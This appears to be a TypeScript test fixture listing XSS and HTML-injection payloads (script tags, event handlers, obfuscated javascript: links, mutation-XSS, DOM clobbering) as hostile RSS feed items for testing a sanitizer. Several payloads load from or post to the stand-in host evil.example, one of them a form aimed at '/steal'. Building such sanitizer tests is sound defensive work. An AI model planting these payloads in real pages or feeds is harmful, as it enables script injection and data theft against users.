/**
 * Hostile feed items. Each payload, if it ran, would call `flag(name)`, which the test
 * installs and reads; those that would load something ask for `evil.example`.
 */
import type { FeedItem } from '../../tools/sample-feed';

export interface Payload {
  name: string;
  title?: string;
  body?: string;
}

export const PAYLOADS: Payload[] = [
  { name: 'title-script', title: `<script>flag('title-script')</script>Titel mit Skript` },
  { name: 'title-img', title: `<img src=x onerror="flag('title-img')">Titel mit Bild` },
  { name: 'script', body: `<p>vor</p><script>flag('script')</script><p>nach</p>` },
  { name: 'script-src', body: `<script src="https://evil.example/x.js"></script>` },
  { name: 'img-onerror', body: `<img src="x" onerror="flag('img-onerror')">` },
  { name: 'svg-onload', body: `<svg onload="flag('svg-onload')"><circle r="5"/></svg>` },
  {
    name: 'svg-script',
    body: `<svg><script>flag('svg-script')</script><a href="javascript:flag('svg-a')"><text>x</text></a></svg>`,
  },
  { name: 'js-link', body: `<a href="javascript:flag('js-link')">Link</a>` },
  {
    name: 'js-link-escaped',
    body: `<a href="JaVaScRiPt&#x3A;flag('js-link-escaped')" target="_blank">Link</a>`,
  },
  { name: 'js-link-blanks', body: `<a href=" &#14; java&#x09;script:flag('js-link-blanks')">Link</a>` },
  {
    name: 'data-link',
    body: `<a href="data:text/html,&lt;script&gt;flag('data-link')&lt;/script&gt;" target="_blank">Daten</a>`,
  },
  { name: 'iframe', body: `<iframe src="https://evil.example/frame" onload="flag('iframe')"></iframe>` },
  { name: 'iframe-srcdoc', body: `<iframe srcdoc="<script>parent.flag('iframe-srcdoc')</script>"></iframe>` },
  {
    name: 'form',
    body: `<form action="https://evil.example/steal"><input name="q" autofocus onfocus="flag('form')"><button formaction="javascript:flag('form')">Senden</button></form>`,
  },
  {
    name: 'style-element',
    body: `<style>@import url(https://evil.example/a.css); #header { display: none }</style><p>Stil</p>`,
  },
  {
    name: 'style-attribute',
    body: `<p style="background:url(https://evil.example/bg.png);position:fixed;inset:0;z-index:999">Overlay</p>`,
  },
  {
    name: 'clashing-ids',
    body: `<div id="content">falscher Inhalt</div><div id="mainpopup">falsches Popup</div><a name="header" id="navigation">x</a><img name="getElementById" src="x">`,
  },
  {
    name: 'object-embed',
    body: `<object data="https://evil.example/o.swf"></object><embed src="https://evil.example/e.swf">`,
  },
  {
    name: 'link-meta-base',
    body: `<link rel="stylesheet" href="https://evil.example/l.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">`,
  },
  {
    name: 'picture-sources',
    body: `<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' onload='flag(1)'/%3E"><img src="javascript:flag('img-js')"><img srcset="https://evil.example/s.png 2x"><video poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>`,
  },
  {
    name: 'details-toggle',
    body: `<details open ontoggle="flag('details-toggle')"><summary>x</summary>y</details>`,
  },
  {
    name: 'mutation',
    body: `<math><mtext><table><mglyph><style><img src=x onerror="flag('mutation')"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'noscript',
    body: `<noscript><p title="</noscript><img src=x onerror=flag('noscript')>"></noscript>`,
  },
  {
    name: 'template',
    body: `<template><img src=x onerror="flag('template')"></template><body onload="flag('body')">`,
  },
  {
    name: 'app-classes',
    body: `<a href="https://www.havrik.example/de/aktuelles" class="back link closePopUp" target="_top">Mehr lesen</a>`,
  },
];

/** The payloads as feed items, each with a title of its own where the payload is in the body. */
export function hostileItems(): FeedItem[] {
  return PAYLOADS.map(({ name, title, body }) => ({
    title: title ?? `Test ${name}`,
    enclosure: [],
    description: body ?? '<p>leer</p>',
  }));
}
